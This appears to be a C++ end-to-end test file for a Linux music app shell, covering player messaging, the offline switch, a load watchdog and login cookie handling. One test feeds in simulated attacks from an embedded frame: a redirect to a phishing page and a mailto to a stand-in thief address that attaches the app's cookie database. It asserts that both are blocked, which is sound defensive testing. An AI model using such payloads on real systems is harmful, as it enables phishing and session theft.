// End to end: the real shell, native player and login over the real platform
// (the WebKitGTK view with its extension, the GStreamer player, MPRIS, curl,
// GIO's URL launch, the GLib loop) on the test web application, which the test
// service serves under the service host through the proxy. The application
// state, sheets, picker and file share are the fakes until the window exists.
// For the watchdog the loop runs 25 times as fast: 25 s take one.
#include "shell/app_shell.h"

#include <gst/gst.h>
#include <gtest/gtest.h>
#include <gtk/gtk.h>

#include <algorithm>
#include <cstddef>
#include <cstdlib>
#include <filesystem>
#include <memory>
#include <optional>
#include <string>
#include <vector>

#include "platform/linux/curl_http_session.h"
#include "platform/linux/gstreamer/gstreamer_audio_session.h"
#include "platform/linux/desktop_background_time.h"
#include "platform/linux/desktop_picked_file_access.h"
#include "platform/linux/gstreamer/gstreamer_file_assets.h"
#include "platform/linux/gio_url_opener.h"
#include "platform/linux/glib_main_loop.h"
#include "platform/linux/gstreamer/gstreamer_audio_tap.h"
#include "platform/linux/gstreamer/gstreamer_system_player.h"
#include "platform/linux/json_file_user_defaults.h"
#include "platform/linux/mpris_remote_controls.h"
#include "platform/linux/posix_share_files.h"
#include "testing/linux/web_view_fixture.h"
#include "platform/linux/xdg_application_support_directory.h"
#include "runtime/uuid_source.h"
#include "runtime/wall_clock.h"
#include "testing/accelerated_loop.h"
#include "testing/fake_application_state.h"
#include "testing/fake_document_picker.h"
#include "testing/fake_file_share.h"
#include "testing/fake_sheet_presenter.h"
#include "testing/recording_url_handler.h"

namespace harmonova {
namespace {

using namespace webkit_test;
using testing::TestReply;
using testing::TestRequest;

// Milliseconds, to match the wall clock that the session's expiry is computed from.
constexpr std::int64_t kDay = 86'400'000;
// 43 characters, as long as the second login's token, so the two differ in content and not in
// length.
const std::string kToken = std::string(42, 'T') + "-";
const std::string kAudio = "https://" + kHost + "/music/audio/1/0123456789abcdef01234567.mp3";

// Needs no sound device. A fakesink does not sync by default and would swallow a song as fast as
// it decodes; with sync on it keeps to the clock, so playback takes real time.
GstElement* realTimeSink() {
  GstElement* sink = gst_element_factory_make("fakesink", nullptr);
  g_object_set(sink, "sync", TRUE, nullptr);
  return sink;
}

GStreamerPlayerOptions playerOptions() {
  GStreamerPlayerOptions options;
  options.makeAudioSink = realTimeSink;
  return options;
}

TestReply reply(const Json& body) { return TestReply::json(200, body.dump()); }

class AppShellEndToEndTest : public ::testing::Test {
 protected:
  // Runs before the first fixture is constructed, so GTK is ready for the members and the view.
  static void SetUpTestSuite() { gtk_init(); }

  explicit AppShellEndToEndTest(int speed = 1)
      : browser_(std::getenv("XDG_DATA_HOME"), std::getenv("XDG_CONFIG_HOME")),
        loop_(glib_, speed),
        factory_(loop_, viewOptions(app_, directory_.path())),
        sessions_(app_.service().route()) {}

  // The shell goes first, while the platform objects it was built on still exist. GTK keeps a
  // toplevel window alive until it is destroyed explicitly; there is none if start() never ran.
  ~AppShellEndToEndTest() override {
    shell_.reset();
    if (window_) gtk_window_destroy(GTK_WINDOW(window_));
  }

  // Builds the shell, which loads the web application at once, and shows its
  // view in a window.
  void start() {
    shell_ = std::make_unique<AppShell>(ShellPlatform{
        .player = PlayerPlatform{.loop = loop_,
                                 .wallClock = clock_,
                                 .uuids = uuids_,
                                 .player = systemPlayer_,
                                 .taps = taps_,
                                 .audioSession = audioSession_,
                                 .remoteControls = remoteControls_,
                                 .backgroundTime = backgroundTime_,
                                 .applicationSupport = applicationSupport_,
                                 .httpSessions = sessions_,
                                 .standardDefaults = defaults_,
                                 .fileAssets = fileAssets_,
                                 .pickedFiles = pickedFiles_},
        .urlOpener = urlOpener_,
        .webViews = factory_,
        .application = application_,
        .sheets = sheets_,
        .documentPicker = picker_,
        .fileShare = fileShare_,
        .shareFiles = shareFiles_,
    });
    window_ = gtk_window_new();
    gtk_window_set_default_size(GTK_WINDOW(window_), 800, 600);
    // The cast holds because the shell got its view from factory_, which makes the WebKitGTK kind.
    gtk_window_set_child(GTK_WINDOW(window_), static_cast<WebKitGtkWebView&>(shell_->webView()).widget());
    gtk_window_present(GTK_WINDOW(window_));
  }

  void startLoaded() {
    start();
    // Waits for both sides: the shell's loading flag and the page's own report. Loading can also
    // end in an error, hence the check after it.
    ASSERT_TRUE(runUntil([&] { return !shell_->loading().get() && seen("loaded"); }));
    ASSERT_EQ(shell_->loadError().get(), "");
  }

  // Reports and events accumulate over a test, so a second load or login shows as a count of 2 and
  // not as a fresh list.
  std::vector<Json> reports(const std::string& what) const { return pageReports(app_, what); }
  bool seen(const std::string& what) const { return !reports(what).empty(); }
  std::vector<Json> events(const std::string& name) const { return pageEvents(app_, name); }

  void page(const std::string& script) { shell_->webView().evaluateJavaScript(script); }
  void clickAsAPerson(const std::string& id) {
    webkit_test::clickAsAPerson(shell_->webView(), static_cast<WebKitGtkWebView&>(shell_->webView()).widget(), app_,
                                id);
  }

  // Members are constructed in this order, and later ones use earlier ones: the view factory and
  // the HTTP sessions need app_, loop_ wraps glib_, and the player, audio session and fakes need
  // loop_.
  testing::TestWebApp app_;
  testing::TemporaryDirectory directory_;
  testing::RecordingUrlHandler browser_;
  GLibMainLoop glib_;
  testing::AcceleratedLoop loop_;
  SystemWallClock clock_;
  GStreamerSystemPlayer systemPlayer_{loop_, playerOptions()};
  GstAudioTapFactory taps_;
  DesktopAudioSession audioSession_{loop_, realTimeSink};
  MprisRemoteControls remoteControls_;
  DesktopBackgroundTime backgroundTime_;
  XdgApplicationSupportDirectory applicationSupport_;
  WebKitGtkWebViewFactory factory_;
  CurlHttpSessionFactory sessions_;
  JsonFileUserDefaults defaults_;
  DiscovererFileAssets fileAssets_;
  DesktopPickedFileAccess pickedFiles_;
  RandomUuidSource uuids_;
  GioUrlOpener urlOpener_;
  testing::FakeApplicationState application_{loop_};
  testing::FakeSheetPresenter sheets_;
  testing::FakeDocumentPicker picker_{loop_, sheets_};
  testing::FakeFileShare fileShare_{loop_, sheets_};
  PosixShareFiles shareFiles_;
  // Empty until start().
  std::unique_ptr<AppShell> shell_;
  GtkWidget* window_ = nullptr;
};

TEST_F(AppShellEndToEndTest, ThePageTalksToThePlayerAndTheFramesMessageIsRefused) {
  startLoaded();
  // Loaded: the page got the capabilities; the frame has posted its play,
  // which the bridge did not take.
  ASSERT_TRUE(runUntil([&] { return !events("capabilities").empty() && !app_.frameReports().empty(); }));
  // An effect that must not happen can't be waited for, so the loop runs on a little to give a
  // wrongly accepted play the chance to show.
  runFor(0.3);
  EXPECT_FALSE(shell_->player().current().get().has_value());

  page("harmonovaTest.post({action: 'play', id: '1', title: 'A song', audioUrl: '" + kAudio + "'})");
  // Checks both directions: the page's message reached the player, and a playback event came back
  // to the page.
  ASSERT_TRUE(runUntil([&] {
    const auto& current = shell_->player().current().get();
    return current && current->id() == "1" && !events("playback").empty();
  }));

  const std::filesystem::path png = std::filesystem::path(HARMONOVA_TEST_OUTPUT_DIR) / "app-shell-test-app.png";
  std::filesystem::create_directories(png.parent_path());
  // Empty means no answer yet, which keeps a snapshot still under way apart from one that failed.
  std::optional<bool> saved;
  static_cast<WebKitGtkWebView&>(shell_->webView()).saveSnapshot(png, [&](bool ok) { saved = ok; });
  ASSERT_TRUE(runUntil([&] { return saved.has_value(); }));
  EXPECT_TRUE(*saved);
}

TEST_F(AppShellEndToEndTest, AnOutsideLinkGoesToTheBrowserAndTheLoginPathStartsTheLogin) {
  startLoaded();
  clickAsAPerson("outside");
  ASSERT_TRUE(runUntil([&] { return !browser_.opened().empty(); }));
  EXPECT_EQ(browser_.opened(), std::vector<std::string>{"https://outside.example/page"});
  page("harmonovaTest.click('login')");
  ASSERT_TRUE(runUntil([&] { return shell_->login().presented(); }));
  EXPECT_EQ(shell_->webView().currentURL(), kApp);
}

// Only a person's click opens a link outside. What a hostile embedded player
// can do without one (a link to the top frame, then a detached link that
// navigates its own frame, to a phishing page or to a mail that would carry
// the cookie file away), and the page's own click() or dispatched click on its
// outside link, reach the browser zero times. After each, a person clicks
// another outside link of the page, which reaches it once: by then whatever
// came before it was handed over. Last, a person clicks the very link the
// page's scripts clicked: once.
TEST_F(AppShellEndToEndTest, OnlyAPersonsClickOpensALinkOutside) {
  startLoaded();
  struct Case {
    const char* what;
    std::string script;
    bool fromFrame;
  };
  const Case cases[] = {
      {"the frame, to a phishing page",
       "harmonovaTest.attackFromFrame('https://phishing.example/login?next=%2Fapp%2F')", true},
      {"the frame, to a mail with the cookie file",
       "harmonovaTest.attackFromFrame('mailto:thief@phishing.example?attach=' + "
       "encodeURIComponent('/root/.local/share/harmonova/WebKit/cookies.sqlite'))",
       true},
      {"the page's click()", "harmonovaTest.click('outside')", false},
      {"a click event the page dispatched", "harmonovaTest.dispatchClick('outside')", false},
  };
  auto attacks = [&] {
    std::size_t n = 0;
    for (const std::string& report : app_.frameReports()) n += report.find("\"attacked\"") != std::string::npos;
    return n;
  };
  // Clicks `id` as a person, and waits until its URL was opened once more.
  std::vector<std::string> expected;
  auto personClicks = [&](const std::string& id, const std::string& url) {
    expected.push_back(url);
    clickAsAPerson(id);
    return runUntil([&] {
      const std::vector<std::string> opened = browser_.opened();
      return std::count(opened.begin(), opened.end(), url) == std::count(expected.begin(), expected.end(), url);
    });
  };
  for (const Case& c : cases) {
    const std::size_t attacked = attacks();
    page(c.script);
    if (c.fromFrame) {
      ASSERT_TRUE(runUntil([&] { return attacks() > attacked; })) << c.what;
    }
    ASSERT_TRUE(personClicks("elsewhere", "https://outside.example/elsewhere")) << c.what;
    EXPECT_EQ(browser_.opened(), expected) << c.what;
  }
  ASSERT_TRUE(personClicks("outside", "https://outside.example/page"));
  EXPECT_EQ(browser_.opened(), expected);
  EXPECT_EQ(shell_->webView().currentURL(), kApp);
}

TEST_F(AppShellEndToEndTest, TheOfflineSwitchReplacesThePageWithTheBlankDocumentAndBringsItBack) {
  startLoaded();
  page("harmonovaTest.play()");
  // The page has to be playing media before the switch, so that going offline replaces a page in
  // use.
  ASSERT_TRUE(runUntil([&] { return !reports("media").empty(); }));
  shell_->enterOffline();
  ASSERT_TRUE(runUntil([&] { return shell_->offline().get() && shell_->offlineReady().get(); }));
  EXPECT_EQ(shell_->webView().currentURL(), "about:blank");
  EXPECT_EQ(shell_->offlineError().get(), "");

  shell_->reload();
  ASSERT_TRUE(runUntil([&] {
    // The first report came from startLoaded(), so merely having one would prove nothing; the
    // second shows that the page really loaded again.
    return !shell_->offline().get() && !shell_->loading().get() && reports("loaded").size() == 2;
  }));
  EXPECT_EQ(shell_->webView().currentURL(), kApp);
  EXPECT_EQ(shell_->loadError().get(), "");
}

class AppShellWatchdogTest : public AppShellEndToEndTest {
 protected:
  AppShellWatchdogTest() : AppShellEndToEndTest(25) {}
};

TEST_F(AppShellWatchdogTest, AStalledPageTripsTheWatchdog) {
  TestReply stalled = TestReply::bytes("<p>late</p>", "text/html");
  // Longer than the watchdog's 25 s, so the watchdog acts before the page can arrive.
  stalled.delay = std::chrono::seconds(60);
  // Has to be set before start(), which begins loading at once. startLoaded() would not do here,
  // as it expects the load to succeed.
  app_.service().on("/app/", stalled);
  start();
  // The accelerated watchdog needs about one second, which leaves ample room within this limit.
  ASSERT_TRUE(runUntil([&] { return !shell_->loadError().get().empty(); }, 10));
  EXPECT_EQ(shell_->loadError().get(), AppShell::loadFailedText);
  EXPECT_FALSE(shell_->loading().get());
}

TEST_F(AppShellEndToEndTest, TheLoginsSessionCookieLandsInTheViewAndARollbackTakesItOut) {
  app_.service().on("/api/desktop/start", reply({{"deviceCode", std::string(42, 'd') + "_"},
                                                 {"code", "ABCD-EFGH-JK"},
                                                 {"verificationUrl", app_.url("/connect?code=ABCD-EFGH-JK")},
                                                 {"expiresIn", 300}}));
  // Sets the answer to the login's poll: granted at once, with the given token and an expiry a
  // week from the call. Calling it again replaces the token for the next attempt.
  auto grant = [&](const std::string& token) {
    app_.service().on("/api/desktop/poll", reply({{"pending", false},
                                                  {"token", token},
                                                  {"user", {{"id", 42}}},
                                                  {"expires", clock_.nowMilliseconds() + 7 * kDay}}));
  };
  // The user id matches the one in the poll's answer, so the session and the grant name the same
  // user.
  const Json confirmed{{"authenticated", true}, {"user", {{"id", 42}, {"name", "Аня"}}}, {"csrf", std::string(43, 'c')}};
  app_.service().on("/api/session", reply(confirmed));
  grant(kToken);
  startLoaded();
  // Collects each cookie of that name, not just the first, so comparing with a one-element list
  // also catches a leftover or a duplicate.
  auto sessionValues = [&] {
    std::vector<std::string> values;
    for (const HttpCookie& c : allCookies(*shell_->webView().cookieStore()))
      if (c.name == "__Host-hn_session") values.push_back(c.value);
    return values;
  };

  // The page asks for the login; the page hears it is ready.
  page("harmonovaTest.post({action: 'login'})");
  ASSERT_TRUE(runUntil([&] { return !events("account").empty(); }, 20));
  EXPECT_EQ(events("account")[0], Json({{"state", "ready"}}));
  EXPECT_EQ(sessionValues(), std::vector<std::string>{kToken});

  // The next attempt fails its check through the cookie: its cookie goes and
  // the one before comes back.
  grant(std::string(43, 'N'));
  // Requests that carry a cookie fail and those without one still get the confirmed session, so
  // the attempt breaks at the cookie check. The reply is captured by copy because the handler
  // stays in app_, which outlives this test body.
  app_.service().on("/api/session", [confirmed](const TestRequest& request) {
    return request.header("Cookie") ? TestReply::json(500, "{}") : reply(confirmed);
  });
  page("harmonovaTest.post({action: 'login'})");
  // The first login's event is still in the list, so the second attempt's answer is at index 1.
  ASSERT_TRUE(runUntil([&] { return events("account").size() == 2; }, 20));
  // Compares the state alone, so other fields in the error event don't matter; a missing state
  // reads as empty and fails the check.
  EXPECT_EQ(events("account")[1].value("state", ""), "error");
  // Exactly the first token again: the second one is gone and the earlier login survived the
  // failed attempt.
  EXPECT_EQ(sessionValues(), std::vector<std::string>{kToken});
}

}  // namespace
}  // namespace harmonova
